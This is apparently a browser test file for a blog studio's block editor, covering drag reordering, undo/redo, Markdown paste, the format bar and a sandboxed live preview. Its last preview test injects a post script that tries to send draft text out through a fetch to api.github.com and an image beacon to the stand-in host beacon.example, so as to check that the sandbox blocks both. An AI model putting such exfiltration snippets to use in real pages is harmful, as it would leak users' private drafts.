// The block editor in the real page: the canvas, drag reordering, undo and
// redo, type-to-convert, Markdown paste, the format bar and the live preview.
// The page is the built studio with the editor's module surface on window,
// over the fake GitHub.
import { test, before, after } from 'node:test'
import assert from 'node:assert/strict'
import { startBrowser } from './harness.js'
import { editorProbeRoute, EDITOR_PAGE } from './editor-probe.js'
import { makeFakeGithub } from '../fakes/github.js'

const CONFIG_KEY = 'brix.studio.config.v1'

let b, fake, token
before(async () => {
  fake = makeFakeGithub()
  fake.addUser({ login: 'ada', name: 'Ada', token: 'tok' })
  fake.addRepo({ owner: 'ada', name: 'blog', files: { 'src/data/site.json': '{"name":"Blog"}\n' } })
  token = fake.addToken('ada')
  b = await startBrowser({ route: editorProbeRoute((req, res) => fake.handle(req, res)) })
  await fake.routeContext(b.context)
})
after(async () => { await b?.close() })

async function openEditor (blocks, meta = {}) {
  const page = await b.newPage()
  // Init scripts run in every frame; the sandboxed preview has no storage.
  await page.addInitScript(([key, value]) => { if (window === window.top) localStorage.setItem(key, value) },
    [CONFIG_KEY, JSON.stringify({ mode: 'byok', ghOwner: 'ada', ghRepo: 'blog', ghToken: token })])
  await page.goto(b.url + EDITOR_PAGE)
  await page.waitForFunction(() => window.__editor && document.documentElement.dataset.pageReady === '1')
  await load(page, blocks, meta)
  return page
}

const load = (page, blocks, meta = {}) => page.evaluate(([blocks, meta]) => {
  const E = window.__editor
  E.sessionEditor.load({ doc: { version: 1, blocks }, meta: { ...E.defaultMeta(), ...meta }, slug: null })
  window.go('editor')
  E.renderBlocks()
}, [blocks, meta])

const state = page => page.evaluate(() => {
  const E = window.__editor
  return { blocks: structuredClone(E.editor.doc.blocks), selectedId: E.editor.selectedId, edits: E.sessionEditor.edits() }
})
const order = async page => (await state(page)).blocks.map(x => x.id)
const cardIds = page => page.$$eval('#blockList > .block', cards => cards.map(c => c.dataset.id))
const headings = (...ids) => ids.map(id => ({ id, type: 'heading', level: 2, text: `Heading ${id}` }))

async function gripCentre (page, id) {
  const box = await page.locator(`#blockList > .block[data-id="${id}"] > .htag`).boundingBox()
  return { x: box.x + box.width / 2, y: box.y + box.height / 2 }
}

test('the canvas: cards, dividers, read-only cards and the replaceable repaint', async () => {
  const page = await openEditor([
    { id: 'b1', type: 'embed', title: 'Plain <b>embed</b>' },
    { id: 'b2', type: 'table', header: ['Name', 'Age'], rows: [] },
    { id: 'b3', type: 'mystery' },
    { id: 'b4', type: 'text', html: 'Editable' }
  ])
  const canvas = await page.evaluate(() => {
    const list = document.getElementById('blockList')
    return {
      kids: [...list.children].map(c => c.className),
      dividers: [...list.querySelectorAll('.adddiv-btn')].map(x => x.title),
      bodies: [...list.querySelectorAll('.be-readonly')].map(x => x.textContent),
      grip: list.querySelector('.htag').getAttribute('aria-label'),
      editable: list.querySelector('.block[data-id="b4"] .be-ce').textContent
    }
  })
  assert.deepEqual(canvas.kids, ['adddiv', 'block', 'adddiv', 'block', 'adddiv', 'block', 'adddiv', 'block', 'adddiv'])
  assert.deepEqual(canvas.dividers, ['Insert block here', 'Insert block here', 'Insert block here', 'Insert block here', 'Add block at end'])
  assert.deepEqual(canvas.bodies, ['Plain <b>embed</b>', 'Name · Age', '[mystery block]'], 'shown as text, never parsed')
  assert.equal(canvas.grip, 'Drag to reorder')
  assert.equal(canvas.editable, 'Editable')

  // Clicking a card selects it; the bare canvas clears the selection.
  await page.click('#blockList > .block[data-id="b2"] .be-readonly')
  assert.equal((await state(page)).selectedId, 'b2')
  assert.match(await page.textContent('#blockList > .block.sel .htag'), /^table · selected$/)
  await page.evaluate(() => document.getElementById('blockList').click())
  assert.equal((await state(page)).selectedId, null)

  // Every repaint, inside and out, goes through the current binding.
  const painted = await page.evaluate(() => {
    window.__paints = 0
    const own = window.renderBlocks
    window.renderBlocks = () => { own(); window.__paints++ }
    window.addBlock('divider', 0)
    window.deleteBlock('b3')
    window.renderBlocks = own
    return window.__paints
  })
  assert.equal(painted, 2)
  // An insertion divider opens the block picker; its Text tile adds a paragraph there.
  await page.click('#blockList > .adddiv:last-child .adddiv-btn')
  await page.locator('#pickerGrid .pk-tile', { hasText: /^Text$/ }).click()
  const s = await state(page)
  assert.equal(s.blocks.at(-1).type, 'text')
  assert.equal(s.selectedId, s.blocks.at(-1).id)
  assert.ok(!['b1', 'b2', 'b3', 'b4'].includes(s.blocks[0].id), 'new ids never repeat the open document’s')
  assert.deepEqual(page.errors, [])
})

test('drag reordering: past the threshold it moves the block, below it the press is a tap', async t => {
  const page = await openEditor(headings('a', 'b', 'c'))

  await t.test('a press that moves 5 px selects the card and moves nothing', async () => {
    const g = await gripCentre(page, 'b')
    await page.mouse.move(g.x, g.y)
    await page.mouse.down()
    await page.mouse.move(g.x, g.y + 5)
    await page.mouse.up()
    const s = await state(page)
    assert.equal(s.selectedId, 'b')
    assert.deepEqual(s.blocks.map(x => x.id), ['a', 'b', 'c'])
  })

  await t.test('dragging the last card above the first shows the line and moves it on release, without selecting', async () => {
    const g = await gripCentre(page, 'c')
    const first = await page.locator('#blockList > .block[data-id="a"]').boundingBox()
    const edits = (await state(page)).edits
    await page.mouse.move(g.x, g.y)
    await page.mouse.down()
    await page.mouse.move(g.x, g.y - 6)
    await page.mouse.move(g.x, first.y + 4, { steps: 4 })
    const during = await page.evaluate(() => {
      const line = document.querySelector('#blockList > .dragline')
      const list = document.getElementById('blockList').getBoundingClientRect()
      const a = document.querySelector('#blockList > .block[data-id="a"]').getBoundingClientRect()
      return {
        dragging: document.querySelector('.block.dragging')?.dataset.id,
        lineShown: Boolean(line && !line.hidden),
        lineTop: line ? parseFloat(line.style.top) : null,
        expectTop: a.top - list.top - 1,
        cards: [...document.querySelectorAll('#blockList > .block')].map(c => c.dataset.id)
      }
    })
    assert.equal(during.dragging, 'c')
    assert.equal(during.lineShown, true)
    assert.ok(Math.abs(during.lineTop - during.expectTop) < 0.5)
    assert.deepEqual(during.cards, ['a', 'b', 'c'], 'cards stay put until the release')
    await page.mouse.up()
    const s = await state(page)
    assert.deepEqual(s.blocks.map(x => x.id), ['c', 'a', 'b'])
    assert.deepEqual(await cardIds(page), ['c', 'a', 'b'])
    assert.equal(s.selectedId, 'b', 'the release did not select the dragged card')
    assert.equal(s.edits, edits + 1)
    assert.equal(await page.$('#blockList > .dragline'), null)
    assert.equal(await page.$('.block.dragging'), null)
  })

  await t.test('dropping a card on the slot just below itself changes nothing and takes no undo step', async () => {
    const before = await page.evaluate(() => window.__editor.sessionEditor.edits())
    const g = await gripCentre(page, 'a')
    const next = await page.locator('#blockList > .block[data-id="b"]').boundingBox()
    await page.mouse.move(g.x, g.y)
    await page.mouse.down()
    await page.mouse.move(g.x, next.y + 2, { steps: 3 })
    assert.equal(await page.$eval('#blockList > .dragline', l => l.hidden), true)
    await page.mouse.up()
    assert.deepEqual(await order(page), ['c', 'a', 'b'])
    assert.equal(await page.evaluate(() => window.__editor.sessionEditor.edits()), before)
    // The one undo step left is the drag before: undo gives the first order back.
    await page.evaluate(() => window.__editor.undoBlocks())
    assert.deepEqual(await order(page), ['a', 'b', 'c'])
    assert.equal(await page.evaluate(() => window.__editor.undoBlocks()), false)
  })
  assert.deepEqual(page.errors, [])
})

test('structural changes and selection keep the untouched cards, with the focus and caret of the one being typed in', async () => {
  const texts = ids => ids.map(id => ({ id, type: 'text', html: `Words of ${id}` }))
  // Each change runs while the author types in b3; `rebuilt` are the cards made anew.
  const cases = [
    { title: 'insert before it', run: E => E.addBlock('heading', 1), rebuilt: 'new' },
    { title: 'insert at the end', run: E => E.addBlock('divider', null), rebuilt: 'new' },
    { title: 'delete another block', run: E => E.deleteBlock('b1'), rebuilt: [] },
    { title: 'move two other blocks', run: E => E.moveBlock('b5', -1), rebuilt: [] },
    { title: 'move a far block past it', run: E => { E.moveBlock('b1', 1); E.moveBlock('b1', 1); E.moveBlock('b1', 1) }, rebuilt: [] },
    { title: 'undo and redo a deletion elsewhere', run: E => { E.deleteBlock('b5'); E.undoBlocks(); E.redoBlocks(); E.undoBlocks() }, rebuilt: ['b5'] },
    { title: 'select another card', run: E => E.selectBlock('b2'), rebuilt: [] }
  ]
  const page = await openEditor(texts(['b1', 'b2', 'b3', 'b4', 'b5']))
  for (const c of cases) {
    await load(page, texts(['b1', 'b2', 'b3', 'b4', 'b5']))
    const ce = page.locator('#blockList > .block[data-id="b3"] .be-ce')
    await ce.click()
    await page.keyboard.press('End')
    await page.keyboard.type(' typed')
    await page.keyboard.press('ArrowLeft')
    await page.keyboard.press('ArrowLeft')
    const before = await page.evaluate(() => {
      for (const card of document.querySelectorAll('#blockList > .block')) card.__was = card.dataset.id
      return getSelection().anchorOffset
    })
    await page.evaluate(`(${c.run})(window.__editor)`)
    const after = await page.evaluate(() => {
      const list = document.getElementById('blockList')
      const active = document.activeElement
      return {
        focusIn: active.closest('.block')?.dataset.id ?? null,
        sameNode: active.closest('.block')?.__was === 'b3',
        caret: getSelection().anchorOffset,
        kids: [...list.children].map(el => el.className.replace(/ sel$/, '')),
        at: [...list.querySelectorAll(':scope > .adddiv')].map(d => d.dataset.at),
        cards: [...list.querySelectorAll(':scope > .block')].map(card => ({ id: card.dataset.id, kept: card.__was === card.dataset.id, sel: card.classList.contains('sel'), grip: card.querySelector('.htag').textContent })),
        doc: window.__editor.editor.doc.blocks.map(b => b.id),
        selectedId: window.__editor.editor.selectedId
      }
    })
    assert.equal(after.focusIn, 'b3', `${c.title}: the focus stays in the card being typed in`)
    assert.ok(after.sameNode, `${c.title}: that card is the same element`)
    assert.equal(after.caret, before, `${c.title}: the caret stays put`)
    assert.deepEqual(after.cards.map(x => x.id), after.doc, `${c.title}: cards in document order`)
    assert.deepEqual(after.kids, [...after.doc.flatMap(() => ['adddiv', 'block']), 'adddiv'], `${c.title}: a divider before each card and one at the end`)
    assert.deepEqual(after.at, [...after.doc.map((_, i) => String(i)), 'end'], `${c.title}: each divider inserts at its own index`)
    const rebuilt = after.cards.filter(x => !x.kept).map(x => x.id)
    if (c.rebuilt === 'new') assert.deepEqual(rebuilt, after.doc.filter(id => !/^b[1-5]$/.test(id)), `${c.title}: only the new card is built`)
    else assert.deepEqual(rebuilt, c.rebuilt, `${c.title}: only changed cards are rebuilt`)
    for (const card of after.cards) {
      const sel = card.id === after.selectedId
      assert.equal(card.sel, sel, `${c.title}: ${card.id} marked as selected or not`)
      assert.match(card.grip, sel ? / · selected$/ : /^text$|^heading$|^divider$/, `${c.title}: ${card.id} grip`)
    }
    await page.keyboard.type('!')
    const html = await page.evaluate(() => window.__editor.findBlock('b3').html)
    assert.equal(html, 'Words of b3 typ!ed', `${c.title}: typing goes on where it was`)
  }
})

test('undo and redo restore the exact document, and the shortcut leaves fields to themselves', async () => {
  const start = [
    { id: 'b1', type: 'text', html: 'First <a href="https://a.example/">link</a>' },
    { id: 'b2', type: 'table', header: ['A', 'B'], rows: [['1', '2']] },
    { id: 'b3', type: 'heading', level: 3, text: 'Third' }
  ]
  const page = await openEditor(start)
  const steps = await page.evaluate(() => {
    const E = window.__editor
    const snaps = [structuredClone(E.editor.doc.blocks)]
    const take = () => snaps.push(structuredClone(E.editor.doc.blocks))
    window.addBlock('quote', 1); take()
    window.moveBlock('b3', -1); take()
    window.moveBlock(E.editor.doc.blocks[0].id, -1) // the first block cannot go up: no step
    window.deleteBlock('b1'); take()
    window.deleteBlock('no-such-block') // unknown: no step
    window.addBlock('divider', null); take()
    return snaps
  })
  assert.equal(steps.length, 5)
  // Back to the start with the keyboard, focus on the page itself.
  await page.evaluate(() => document.activeElement?.blur())
  for (let i = steps.length - 2; i >= 0; i--) {
    await page.keyboard.press('Control+z')
    assert.deepEqual((await state(page)).blocks, steps[i], `undo to step ${i}`)
  }
  await page.keyboard.press('Control+z')
  assert.deepEqual((await state(page)).blocks, start, 'an empty undo stack does nothing')
  for (let i = 1; i < steps.length; i++) {
    await page.keyboard.press('Control+Shift+z')
    assert.deepEqual((await state(page)).blocks, steps[i], `redo to step ${i}`)
  }
  await page.keyboard.press('Control+Shift+z')
  assert.deepEqual((await state(page)).blocks, steps.at(-1), 'an empty redo stack does nothing')

  // In an editable region and in the title the field's own undo wins.
  const before = (await state(page)).blocks
  await page.click('#blockList .be-quote-ce')
  await page.keyboard.press('Control+z')
  await page.click('#editorTitle')
  await page.keyboard.press('Control+z')
  assert.deepEqual((await state(page)).blocks, before)

  // Opening another post empties both stacks.
  await load(page, headings('x'))
  await page.evaluate(() => document.activeElement?.blur())
  await page.keyboard.press('Control+z')
  assert.deepEqual(await order(page), ['x'])
  assert.deepEqual(page.errors, [])
})

test('type-to-convert at the start of a text block', async t => {
  const page = await openEditor([])
  async function typeInto (html, keys) {
    await load(page, [{ id: 't1', type: 'text', html, ph: 'Ghost text' }])
    const ce = page.locator('#blockList .be-ce')
    await ce.click()
    await page.keyboard.press('Home')
    await page.keyboard.press('Control+Home')
    for (const k of keys) await page.keyboard.type(k)
    await page.keyboard.press('Space')
    return (await state(page)).blocks[0]
  }

  const cases = [
    { title: '"#" makes a level-2 heading', html: 'Intro', keys: ['#'], expect: { id: 't1', type: 'heading', level: 2, text: 'Intro' } },
    { title: '"###" makes a level-4 heading', html: '', keys: ['###'], expect: { id: 't1', type: 'heading', level: 4, text: '' } },
    { title: '">" makes a quote of the rest', html: 'so *true*', keys: ['>'], expect: { id: 't1', type: 'quote', html: 'so <em>true</em>', cite: '' } },
    { title: '"---" alone makes a divider', html: '', keys: ['---'], expect: { id: 't1', type: 'divider' } }
  ]
  for (const c of cases) {
    await t.test(c.title, async () => assert.deepEqual(await typeInto(c.html, c.keys), c.expect))
  }

  await t.test('words typed straight on after the Space go into the new heading, none lost', async () => {
    await typeInto('', ['#'])
    // One string, sent key after key with no pause, as a quick typist does.
    await page.keyboard.type('A & <b> 🎉')
    assert.deepEqual((await state(page)).blocks[0], { id: 't1', type: 'heading', level: 2, text: 'A & <b> 🎉' })
  })

  await t.test('"####" and Space stay text; "---" before other words stays text', async () => {
    assert.equal((await typeInto('', ['####'])).type, 'text')
    assert.equal((await typeInto('words', ['---'])).type, 'text')
  })

  await t.test('"##" then Space on a paragraph with a link gives a level-3 heading, and undo brings the paragraph back', async () => {
    const html = 'See <a href="https://a.example/docs">the docs</a><sup class="fn-ref" data-fn="c1">1</sup>'
    const block = await typeInto(html, ['##'])
    assert.deepEqual(block, { id: 't1', type: 'heading', level: 3, text: 'See the docs1' })
    const s = await state(page)
    assert.equal(s.selectedId, 't1')
    // Leave the field, then undo on the canvas.
    await page.evaluate(() => document.activeElement?.blur())
    await page.keyboard.press('Control+z')
    const back = (await state(page)).blocks[0]
    assert.equal(back.type, 'text')
    assert.equal(back.ph, 'Ghost text')
    assert.match(back.html, /^##/)
    assert.ok(back.html.endsWith(html), back.html)
    assert.equal(await page.$eval('#blockList .be-ce a', a => a.getAttribute('href')), 'https://a.example/docs')
  })
  assert.deepEqual(page.errors, [])
})

test('Markdown pasted into a text block becomes blocks', async t => {
  const page = await openEditor([])
  const paste = (id, text) => page.evaluate(([id, text]) => {
    const ce = document.querySelector(`#blockList .block[data-id="${id}"] .be-ce`)
    const data = new DataTransfer()
    data.setData('text/plain', text)
    const e = new ClipboardEvent('paste', { clipboardData: data, bubbles: true, cancelable: true })
    ce.dispatchEvent(e)
    return e.defaultPrevented
  }, [id, text])
  const imported = page => page.waitForFunction(() => /^Imported \d+ blocks?$/.test(document.getElementById('toast').textContent))

  await t.test('into an empty block: it is replaced', async () => {
    await load(page, [{ id: 'p1', type: 'heading', level: 2, text: 'Keep' }, { id: 'e1', type: 'text', html: '<br>' }])
    assert.equal(await paste('e1', 'one\n\ntwo'), true)
    await imported(page)
    const s = await state(page)
    assert.deepEqual(s.blocks.map(x => [x.type, x.html ?? x.text]), [['heading', 'Keep'], ['text', 'one'], ['text', 'two']])
    assert.equal(s.selectedId, s.blocks[1].id)
    assert.ok(!s.blocks.some(x => x.id === 'e1'))
    assert.equal(await page.textContent('#toast'), 'Imported 2 blocks')
  })

  await t.test('into a block with words: the blocks go after it', async () => {
    await load(page, [{ id: 'w1', type: 'text', html: 'Words' }, { id: 'w2', type: 'divider' }])
    assert.equal(await paste('w1', '## Title\n- item'), true)
    await imported(page)
    assert.deepEqual((await state(page)).blocks.map(x => x.type), ['text', 'heading', 'raw', 'divider'])
  })

  await t.test('a one-line paste is left to the browser', async () => {
    await load(page, [{ id: 'o1', type: 'text', html: '' }])
    assert.equal(await paste('o1', '# just one line'), false)
  })
  assert.deepEqual(page.errors, [])
})

test('the format bar over a selection in a text block', async () => {
  const page = await openEditor([
    { id: 'f1', type: 'text', html: 'make this bold' },
    { id: 'f2', type: 'heading', level: 2, text: 'A heading' }
  ])
  const edits = (await state(page)).edits
  await page.evaluate(() => {
    const ce = document.querySelector('#blockList .be-ce')
    const text = ce.firstChild
    const r = document.createRange()
    r.setStart(text, 10)
    r.setEnd(text, 14)
    ce.focus()
    getSelection().removeAllRanges()
    getSelection().addRange(r)
  })
  const bar = page.locator('#selFmt')
  await bar.waitFor({ state: 'visible' })
  assert.deepEqual(await bar.locator('button').evaluateAll(bs => bs.map(x => [x.getAttribute('aria-label'), x.disabled])),
    [['Bold', false], ['Italic', false], ['Inline code', false], ['Link', false]], 'code and links come from the prose editors')
  const placed = await page.evaluate(() => {
    const sel = getSelection().getRangeAt(0).getBoundingClientRect()
    const b = document.getElementById('selFmt').getBoundingClientRect()
    return { above: b.bottom <= sel.top, centred: Math.abs((b.left + b.width / 2) - (sel.left + sel.width / 2)) < 1 || b.left === 6 }
  })
  assert.deepEqual(placed, { above: true, centred: true })

  await page.dispatchEvent('#selFmt button[data-fmt="bold"]', 'mousedown')
  const s = await state(page)
  assert.equal(s.blocks[0].html, 'make this <b>bold</b>')
  assert.ok(s.edits > edits, 'Bold marks the post dirty')
  assert.equal(await page.$eval('#blockList .be-ce', ce => ce.innerHTML), 'make this <b>bold</b>', 'the selection stayed in the editable')

  // Scrolling any scroller hides it at once.
  await page.evaluate(() => document.getElementById('blockList').dispatchEvent(new Event('scroll')))
  assert.equal(await bar.isHidden(), true)
  assert.deepEqual(page.errors, [])
})

test('the live preview: the whole post in a sandboxed frame styled by /preview.css', async t => {
  const page = await openEditor([])

  await t.test('an empty post previews as the empty-post line', async () => {
    await page.click('#previewBtn')
    const frame = page.frameLocator('#previewSheet iframe.pv-iframe')
    assert.equal(await frame.locator('.article-body p').textContent(), 'Nothing to preview yet — add some blocks.')
    assert.equal(await page.$eval('#previewSheet', s => s.classList.contains('open')), true)
    await page.click('#previewClose')
    assert.equal(await page.$eval('#previewSheet', s => s.classList.contains('open')), false)
  })

  await t.test('a post renders in a frame sandboxed to exactly scripts and pop-ups, cut off from the studio', async () => {
    await load(page, [
      { id: 'h', type: 'heading', level: 2, text: 'Chapter' },
      { id: 'p', type: 'text', html: 'Some <strong>words</strong>' },
      { id: 'r', type: 'raw', content: '<div id="probe"></div><script>var o = {}; try { o.parent = String(parent.document.title) } catch (e) { o.parent = "blocked" } o.origin = self.origin; document.getElementById("probe").textContent = JSON.stringify(o)</script>' }
    ], { title: 'My post', theme: 'parchment' })
    await page.click('#previewBtn')
    // The frame is built once the preview is; the locator waits for it.
    const sandbox = await page.locator('#previewSheet iframe.pv-iframe').getAttribute('sandbox')
    assert.equal(sandbox, 'allow-scripts allow-popups')
    assert.equal(await page.$$eval('#previewSheet iframe', fs => fs.length), 1)
    const frame = page.frameLocator('#previewSheet iframe.pv-iframe')
    assert.equal(await frame.locator('.pv-hero h1').textContent(), 'My post')
    assert.equal(await frame.locator('.pv-hero .pv-meta').textContent(), '1 min read')
    assert.equal(await frame.locator('article').getAttribute('data-post-theme'), 'parchment')
    assert.equal(await frame.locator('.article-body h2').textContent(), 'Chapter')
    assert.deepEqual(JSON.parse(await frame.locator('#probe').textContent()), { parent: 'blocked', origin: 'null' })
    // The stylesheet is the preview's: the parchment sheet's paper ink.
    assert.equal(await frame.locator('.article-body').evaluate(el => getComputedStyle(el).color), 'rgb(47, 38, 24)')
    assert.equal(await page.$eval('#previewBtn', x => x.disabled), false, 'the button is enabled again')
    await page.keyboard.press('Escape')
    assert.equal(await page.$eval('#previewSheet', s => s.classList.contains('open')), false)
  })

  await t.test('a post script reaches no host, and images load only from what the post shows', async () => {
    const asked = []
    const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64')
    const outside = url => ['img.example', 'beacon.example'].includes(url.hostname)
    await page.route(outside, route => {
      asked.push(route.request().url())
      return route.fulfill({ status: 200, headers: { 'Content-Type': 'image/png' }, body: png })
    })
    const githubBefore = fake.requests.length
    await load(page, [
      { id: 'i', type: 'image', url: 'https://img.example/photos/a&b "1".png', alt: 'Shown' },
      { id: 't', type: 'text', html: 'Draft <em>text</em> & <b>secrets</b>' },
      { id: 'r', type: 'raw', content: '<div id="probe"></div><script>(async () => { const out = { blocked: [] }; document.addEventListener("securitypolicyviolation", e => out.blocked.push([e.effectiveDirective, new URL(e.blockedURI).host])); const draft = encodeURIComponent(document.body.innerText.slice(0, 40)); out.fetch = await fetch("https://api.github.com/user?d=" + draft).then(() => "answered", () => "refused"); const beacon = new Image(); beacon.src = "https://beacon.example/b.png?d=" + draft; out.beacon = await new Promise(r => { beacon.onload = () => r("loaded"); beacon.onerror = () => r("blocked") }); setTimeout(() => { document.getElementById("probe").textContent = JSON.stringify(out) }, 100) })()</script>' }
    ], { title: 'Unpublished' })
    await page.click('#previewBtn')
    const probe = page.frameLocator('#previewSheet iframe.pv-iframe').locator('#probe')
    await probe.filter({ hasText: 'beacon' }).waitFor()
    const out = JSON.parse(await probe.textContent())
    assert.deepEqual({ fetch: out.fetch, beacon: out.beacon }, { fetch: 'refused', beacon: 'blocked' })
    assert.deepEqual(out.blocked.sort(), [['connect-src', 'api.github.com'], ['img-src', 'beacon.example']])
    // The post's own image is let through (its request may reach the route or,
    // from the sandboxed frame, go past it), and nothing else left the frame.
    assert.equal(page.errors.some(e => e.includes("Loading the image 'https://img.example/")), false, JSON.stringify(page.errors))
    assert.deepEqual(asked.filter(url => url !== 'https://img.example/photos/a&b%20%221%22.png'), [])
    assert.equal(fake.requests.slice(githubBefore).filter(r => r.path === '/user').length, 0, 'the draft never reached GitHub')
    await page.unroute(outside)
    // The frame's refusals are reported on the console; they are the point here.
    const refusals = page.errors.filter(e => /api\.github\.com\/user\?d=|beacon\.example\/b\.png|ERR_NAME_NOT_RESOLVED/.test(e))
    assert.ok(refusals.length >= 2, JSON.stringify(page.errors))
    page.errors.splice(0, page.errors.length, ...page.errors.filter(e => !refusals.includes(e)))
    await page.keyboard.press('Escape')
  })
  assert.deepEqual(page.errors, [])
})
